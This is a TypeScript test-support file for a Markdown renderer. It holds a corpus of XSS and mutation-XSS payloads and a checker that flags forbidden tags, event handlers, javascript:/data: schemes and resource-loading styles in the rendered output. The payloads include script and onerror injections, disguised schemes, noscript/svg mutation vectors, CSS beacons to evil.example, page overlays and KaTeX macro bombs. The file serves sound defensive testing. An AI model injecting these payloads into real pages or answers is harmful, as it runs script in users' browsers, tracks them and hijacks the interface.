// Hostile answers, assembled from well-known XSS and mutation-XSS vectors, and the check that a rendered answer
// carries nothing active. Shared by the unit test (happy-dom) and the browser test (Chromium), which render the
// same answers and ask the same questions of the resulting tree. Not part of the app bundle.

export interface HostileAnswer {
  /**
   * Becomes the title of the test case, so it should say which vector failed without a look at the
   * answer.
   */
  name: string;
  /**
   * The complete answer as Markdown source, not a piece of HTML: it goes through the whole
   * renderer, so fences, cards, links and formulas are exercised together with the markup they
   * carry.
   */
  answer: string;
}

/**
 * Puts the markup between fence lines of their own, with a paragraph before and after. For
 * '<b>x</b>' the answer reads 前言, a blank line, ':::html', '<b>x</b>', ':::', a blank line, 后记.
 * The blank lines and the line breaks around the markup are part of the block syntax being
 * exercised, so a case passes only its inner markup.
 */
const html = (markup: string): string => `前言\n\n:::html\n${markup}\n:::\n\n后记`;

/**
 * Payloads that would run script mostly try to set __pwned on the window, or on the parent from
 * inside a frame, which lets a test look for one global afterwards. Remote addresses use the
 * reserved .example domain. Backslashes are doubled for the string literal: 'u\\72 l(' reaches the
 * renderer as 'u\72 l(', a CSS escape that spells url. The last two formulas aim at the
 * typesetter's limits instead: a macro that expands to two copies of itself, and 3000 nested
 * braces. A new entry needs only a name and an answer, since the tests iterate over the whole
 * list.
 */
export const XSS_CORPUS: readonly HostileAnswer[] = [
  // Raw markup in prose, lists, tables, headings
  { name: 'script in prose', answer: 'hello <script>window.__pwned=1</script> world' },
  { name: 'img onerror in prose', answer: '<img src=x onerror="window.__pwned=1">' },
  { name: 'svg onload in a heading', answer: '# <svg onload=window.__pwned=1>' },
  { name: 'iframe srcdoc in a list', answer: '- <iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>' },
  { name: 'markup in a table cell', answer: '| a | b |\n|---|---|\n| <b onmouseover=window.__pwned=1>x</b> | <style>*{display:none}</style> |' },
  { name: 'markup in a quote', answer: '> <details open ontoggle=window.__pwned=1>' },
  { name: 'code fence language breaks out', answer: '```"><img src=x onerror=window.__pwned=1>\nx\n```' },
  { name: 'code body', answer: '```html\n<script>window.__pwned=1</script>\n```' },
  // Markdown links and images
  { name: 'javascript link', answer: '[点我](javascript:window.__pwned=1)' },
  { name: 'javascript link, mixed case', answer: '[点我](JaVaScRiPt:window.__pwned=1)' },
  { name: 'vbscript link', answer: '[x](vbscript:msgbox(1))' },
  { name: 'data link', answer: '[x](data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+)' },
  { name: 'entity-disguised scheme', answer: '[x](&#106;avascript:window.__pwned=1)' },
  { name: 'control character before the scheme', answer: '[x](\u0001javascript:window.__pwned=1)' },
  { name: 'link text with markup', answer: '[<img src=x onerror=window.__pwned=1>](https://example.com)' },
  { name: 'link address closes the attribute', answer: '[x](https://example.com/"onmouseover="window.__pwned=1)' },
  { name: 'javascript image', answer: '![x](javascript:window.__pwned=1)' },
  { name: 'data svg image', answer: '![x](data:image/svg+xml,%3Csvg%20onload%3Dalert(1)%3E)' },
  { name: 'image alt closes the attribute', answer: '![x" onerror="window.__pwned=1](#)' },
  // HTML blocks: refused tags and the rebuild
  { name: 'block with script', answer: html('<p>harmless</p><script>window.__pwned=1</script>') },
  { name: 'block with img', answer: html('<img src=x onerror=window.__pwned=1>') },
  { name: 'block with iframe', answer: html('<iframe src="javascript:parent.__pwned=1"></iframe>') },
  { name: 'block with form', answer: html('<form action="https://evil.example/"><p>x</p></form>') },
  { name: 'block with meta refresh', answer: html('<meta http-equiv="refresh" content="0;url=https://evil.example/">') },
  { name: 'block with link', answer: html('<link rel="stylesheet" href="https://evil.example/x.css">') },
  { name: 'block with event handlers', answer: html('<div onclick="window.__pwned=1" onmouseover="window.__pwned=1">x</div><b onfocus=window.__pwned=1 tabindex=1>y</b>') },
  { name: 'block with javascript anchor', answer: html('<a href="javascript:window.__pwned=1">点我</a>') },
  { name: 'block with details ontoggle', answer: html('<details open ontoggle=window.__pwned=1><summary>x</summary></details>') },
  { name: 'block with svg animate', answer: html('<svg><animate onbegin="window.__pwned=1" attributeName="x" dur="1s"/></svg>') },
  { name: 'block with svg set', answer: html('<svg><set attributeName="onmouseover" to="window.__pwned=1"/><rect width="10" height="10"/></svg>') },
  { name: 'block with svg animate href', answer: html('<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text x="5" y="20">x</text></a></svg>') },
  { name: 'block with svg use', answer: html('<svg><use href="https://evil.example/s.svg#x"/><use xlink:href="data:image/svg+xml,%3Csvg%20id%3D%22x%22%3E%3C/svg%3E#x"/></svg>') },
  { name: 'block with svg foreignObject', answer: html('<svg><foreignObject width="100" height="100"><div onclick="window.__pwned=1">x</div></foreignObject></svg>') },
  { name: 'block with svg image', answer: html('<svg><image href="https://evil.example/t.png" width="10" height="10"/></svg>') },
  { name: 'block with svg paint url', answer: html('<svg width="20" height="20"><rect width="20" height="20" fill="url(https://evil.example/p.svg#g)" stroke="u\\72 l(https://evil.example/q.svg#g)"/></svg>') },
  { name: 'block with noscript mutation', answer: html('<noscript><p title="</noscript><b onmouseover=window.__pwned=1>x</b>">y</p></noscript>') },
  { name: 'block with template', answer: html('<template><b onclick=window.__pwned=1>x</b></template>') },
  { name: 'block with svg then html', answer: html('<svg><p><b title="</svg><b onmouseover=window.__pwned=1>">x</b></p></svg>') },
  { name: 'block with base', answer: html('<base href="https://evil.example/"><b>x</b>') },
  { name: 'block with textarea mutation', answer: html('<textarea><b title="</textarea><b onmouseover=window.__pwned=1>">x</b></textarea>') },
  // HTML blocks: styles
  { name: 'style url', answer: html('<div style="background:url(https://evil.example/beacon.gif)">x</div>') },
  { name: 'style escaped url', answer: html('<div style="background-image:u\\72 l(https://evil.example/beacon.gif)">x</div>') },
  { name: 'style escaped property', answer: html('<div style="b\\61 ckground:u\\72 l(https://evil.example/beacon.gif)">x</div>') },
  { name: 'style image-set', answer: html('<div style="background-image:image-set(\'https://evil.example/beacon.gif\' 1x)">x</div>') },
  { name: 'style webkit image-set', answer: html('<div style="background-image:-webkit-image-set(\'https://evil.example/beacon.gif\' 1x)">x</div>') },
  { name: 'style cross-fade', answer: html('<div style="background-image:cross-fade(\'https://evil.example/a.gif\', \'https://evil.example/b.gif\', 50%)">x</div>') },
  { name: 'style expression', answer: html('<div style="width:expression(window.__pwned=1)">x</div>') },
  { name: 'style import', answer: html('<div style="@import \'https://evil.example/x.css\'">x</div>') },
  { name: 'style behavior', answer: html('<div style="behavior:url(https://evil.example/x.htc)">x</div>') },
  { name: 'style binding', answer: html('<div style="-moz-binding:url(https://evil.example/x.xml#x)">x</div>') },
  { name: 'style fixed overlay', answer: html('<div style="position:fixed;inset:0;z-index:99999;background:red">盖住整个应用</div>') },
  { name: 'style escaped fixed', answer: html('<div style="position:fi\\78 ed;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99999">盖住</div>') },
  { name: 'style comment fixed', answer: html('<div style="position:/**/fixed;top:0;left:0;width:100vw;height:100vh;background:red">盖住</div>') },
  { name: 'style absolute', answer: html('<div style="position:absolute;top:-400px;left:-400px;width:2000px;height:2000px;background:red">盖住</div>') },
  { name: 'style sticky', answer: html('<div style="position:sticky;top:0;height:3000px;background:red">x</div>') },
  { name: 'style relative offset', answer: html('<div style="position:relative;top:-300px;left:-300px;width:1200px;height:900px;background:red;z-index:99999">盖住</div>') },
  { name: 'style margins and transforms', answer: html('<div style="margin-top:-500px;margin-left:-500px;width:2000px;height:600px;background:red;transform:translate(-200px,-200px) scale(4)">盖住</div>') },
  { name: 'style shadows and outlines', answer: html('<div style="box-shadow:0 0 0 2000px red;outline:2000px solid red;text-shadow:0 -300px 0 red">x</div>') },
  { name: 'style filter and clip references', answer: html('<div style="filter:url(https://evil.example/f.svg#f);clip-path:url(https://evil.example/c.svg#c)">x</div><div style="filter:drop-shadow(0 -600px 0 red) drop-shadow(-600px 0 0 red);height:20px">y</div>') },
  { name: 'style custom property and var', answer: html('<div style="--x:url(https://evil.example/a.gif);background-image:var(--x)">x</div>') },
  { name: 'svg style url', answer: html('<svg width="20" height="20"><rect width="20" height="20" style="fill:url(https://evil.example/p.svg#g)"/></svg>') },
  { name: 'svg huge and shifted', answer: html('<svg width="3000" height="3000" style="margin:-1000px" viewBox="0 0 10 10"><rect width="10" height="10" fill="red"/></svg>') },
  // Cards
  {
    name: 'card with hostile attributes',
    answer:
      ':::card{title="<img src=x onerror=window.__pwned=1>" icon="<script>" bg="red;background:url(https://evil.example/x.gif)" ' +
      'color="expression(1)" tail=\'" onmouseover="window.__pwned=1\' ear="x msg-menu show" deco="heart@br\\" onclick=\\"window.__pwned=1"}\n' +
      '[点我](javascript:window.__pwned=1)\n</div></div><script>window.__pwned=1</script>\n:::',
  },
  { name: 'card with page classes', answer: ':::card{shape=bubble tail="left toast show" ear="x drawer open"}\n盖住？\n:::' },
  { name: 'card with formulas that move far', answer: ':::card{title=标题}\n$\\raisebox{18em}{盖住}$ $\\rule{19em}{19em}$ $\\kern-19em 盖$ $\\raisebox{-18em}{下面}$ $\\mathllap{\\text{左边很远很远很远很远的地方}}$\n:::' },
  {
    name: 'formulas in prose that move far',
    answer:
      '前言\n\n文字 $\\smash{\\raisebox{18em}{盖住}}$ $\\kern-19em 盖$ $\\mathllap{\\text{左边很远很远很远很远很远很远的地方}}$ ' +
      '$\\hspace{-30em}X$ $\\smash{\\raisebox{-18em}{下面}}$ $\\mathrlap{\\kern25em 右边}$\n\n后记',
  },
  { name: 'formulas in a heading and a list that move far', answer: '# $\\smash{\\raisebox{12em}{盖住}}$ 标题\n\n- $\\kern-19em 盖$ 项目\n- $\\mathllap{\\text{左边很远很远很远很远很远的地方}}$' },
  { name: 'unclosed card swallowing markup', answer: ':::card{title=x}\n<iframe src=javascript:parent.__pwned=1>\n<svg onload=window.__pwned=1>' },
  // TeX
  { name: 'katex href', answer: '$\\href{javascript:window.__pwned=1}{点我}$ 和 $$\\href{https://evil.example/}{x}$$' },
  { name: 'katex url', answer: '$\\url{javascript:window.__pwned=1}$' },
  { name: 'katex htmlClass', answer: '$\\htmlClass{msg-menu show}{x^2}$' },
  { name: 'katex htmlId', answer: '$\\htmlId{btnSend}{x^2}$' },
  { name: 'katex htmlStyle', answer: '$$\\htmlStyle{position:fixed;top:0;left:0;width:100vw;height:100vh;background:red}{x^2}$$' },
  { name: 'katex htmlData', answer: '$\\htmlData{foo=bar}{x^2}$' },
  { name: 'katex includegraphics', answer: '$$\\includegraphics[height=2cm]{https://evil.example/x.png}$$' },
  { name: 'katex raw html in text', answer: '$\\text{<img src=x onerror=window.__pwned=1>}$ 和 $x^{<script>}$' },
  { name: 'katex colour injection', answer: '$\\textcolor{red;background:url(https://evil.example/x.gif)}{中文}$ $\\colorbox{url(x)}{y^2}$' },
  { name: 'bare colorbox injection', answer: '\\colorbox{red" onmouseover="window.__pwned=1}{你好}' },
  { name: 'katex macro bomb', answer: '$$\\def\\a{\\a\\a}\\a$$' },
  { name: 'katex deep nesting', answer: `$$${'{'.repeat(3000)}x${'}'.repeat(3000)}$$` },
];

/** Tags that must never appear in a rendered answer. */
const FORBIDDEN_TAGS = new Set([
  'script', 'iframe', 'frame', 'frameset', 'object', 'embed', 'applet', 'link', 'meta', 'base', 'style', 'form', 'input',
  'textarea', 'select', 'option', 'video', 'audio', 'source', 'track', 'picture', 'noscript', 'template', 'details',
  'foreignobject', 'animate', 'animatemotion', 'animatetransform', 'set', 'use', 'image', 'feimage', 'math',
]);

/**
 * Attributes whose value is taken as an address. Being listed is no problem in itself: unsafeParts
 * reports one only when its scheme is active, so an ordinary https link passes. Names are in lower
 * case because they are compared after lower-casing, and 'xlink:href' includes its prefix because
 * attr.name does.
 */
const ADDRESS_ATTRIBUTES = new Set(['href', 'src', 'xlink:href', 'action', 'formaction', 'srcset', 'poster', 'data', 'background', 'ping']);

/** What a browser reads as the scheme: blanks and control characters are dropped before it looks. */
const ACTIVE_SCHEME = /^(?:javascript|vbscript|data):/;

/**
 * Searched anywhere in the text of a style attribute. A url() is reported here even when it points
 * to a local fragment, unlike in the paint attributes. 'image-set' is matched without its bracket
 * and so covers the -webkit- form too, while 'background-image:linear-gradient(' matches nothing,
 * because 'image' must be followed by a bracket. There is no g flag, so test() carries no position
 * over from one element to the next.
 */
const LOADING_STYLE = /url\s*\(|image-set|image\s*\(|cross-fade|element\s*\(|expression|@import|behavior|binding|javascript:/i;

/** Classes a card may carry: its own and its modifiers, never one of the page's. */
const CARD_CLASS = /^(?:md-card|no-shadow|mono|has-face|shape-[a-z]+|tail-[a-z0-9_-]+|ear-[a-z0-9_-]+)$/;

/** Every reason the rendered tree under `root` is unsafe; empty when it is safe. */
export function unsafeParts(root: Element): string[] {
  // Findings are collected instead of stopping at the first, so a failing comparison with an empty
  // list prints every reason at once.
  const problems: string[] = [];
  // Visits the descendants in document order but not root itself, so callers pass a container
  // around the rendered answer. The selector does not enter the content of a template element,
  // which is why it matters that 'template' is a forbidden tag in its own right.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    // SVG names keep their capitals in localName, so without lower-casing foreignObject would miss
    // its entry 'foreignobject' in the set.
    const tag = el.localName.toLowerCase();
    // Reads the class through getAttribute because className is an object, not a string, on SVG
    // elements. The result is only a label for the messages, such as '<div class="x">'.
    const where = `<${tag}${el.getAttribute('class') ? ` class="${el.getAttribute('class')}"` : ''}>`;
    // The element's attributes are still examined after this, so one element can add several
    // entries.
    if (FORBIDDEN_TAGS.has(tag)) problems.push(`forbidden element ${where}`);
    // Buttons are not in the forbidden set because one kind is expected in an answer: the one with
    // the class code-copy. Any other is reported.
    if (tag === 'button' && !el.classList.contains('code-copy')) problems.push(`button ${where}`);
    for (const attr of Array.from(el.attributes)) {
      const name = attr.name.toLowerCase();
      const value = attr.value;
      // Goes by the prefix instead of a list of events, so ontoggle and onbegin are caught without
      // being named, as is any handler a browser may add later.
      if (name.startsWith('on')) problems.push(`handler ${name} on ${where}`);
      // Reported whatever the value. An id or name from an answer could be found by the page's own
      // lookups in place of the element they mean, as the corpus tries with btnSend.
      if (name === 'id' || name === 'name') problems.push(`${name}="${value}" on ${where}`);
      if (ADDRESS_ATTRIBUTES.has(name)) {
        const scheme = value.replace(/[\u0000-\u0020\u007f]+/g, '').toLowerCase();
        if (ACTIVE_SCHEME.test(scheme)) problems.push(`${name}="${value}" on ${where}`);
      }
      if (name === 'style' && LOADING_STYLE.test(value)) problems.push(`style "${value}" on ${where}`);
      if ((name === 'fill' || name === 'stroke' || name === 'stop-color') && /url\s*\((?!\s*['"]?#)|\\/i.test(value)) {
        problems.push(`${name}="${value}" on ${where}`);
      }
    }
    // Without noopener the opened page may get a handle on this one through window.opener. The
    // word may stand among others in rel, but noreferrer alone is reported, and a missing rel
    // counts as empty.
    if (tag === 'a' && el.getAttribute('target') === '_blank' && !/\bnoopener\b/.test(el.getAttribute('rel') ?? '')) {
      problems.push(`a target=_blank without noopener`);
    }
    // closest() starts at the element itself, so the second condition leaves the wrapper out and
    // checks only what lies inside it. Elements outside an HTML block are not held to this rule.
    if (el.closest('.ai-html') && el !== el.closest('.ai-html')) {
      // An element without a style object counts as having no position, the same as an empty
      // value.
      const position = (el as Element & { style?: CSSStyleDeclaration }).style?.position ?? '';
      // Empty, static and relative keep the box's place in the normal flow; absolute, fixed and
      // sticky are reported. The tests of aiHtmlBlock accept the same three values, so the two
      // lists should change together.
      if (!['', 'static', 'relative'].includes(position)) problems.push(`position ${position} inside .ai-html ${where}`);
    }
    if (el.classList.contains('md-card')) {
      // CARD_CLASS is anchored at both ends and tested per class, so one foreign class is enough:
      // 'md-card toast' leaves 'toast'. A new card modifier has to be added to that pattern, or
      // cards that use it are reported here.
      const odd = Array.from(el.classList).filter((c) => !CARD_CLASS.test(c));
      // Unlike the attribute checks, this puts all odd classes of a card into a single entry.
      if (odd.length) problems.push(`card classes ${odd.join(' ')}`);
    }
  }
  return problems;
}
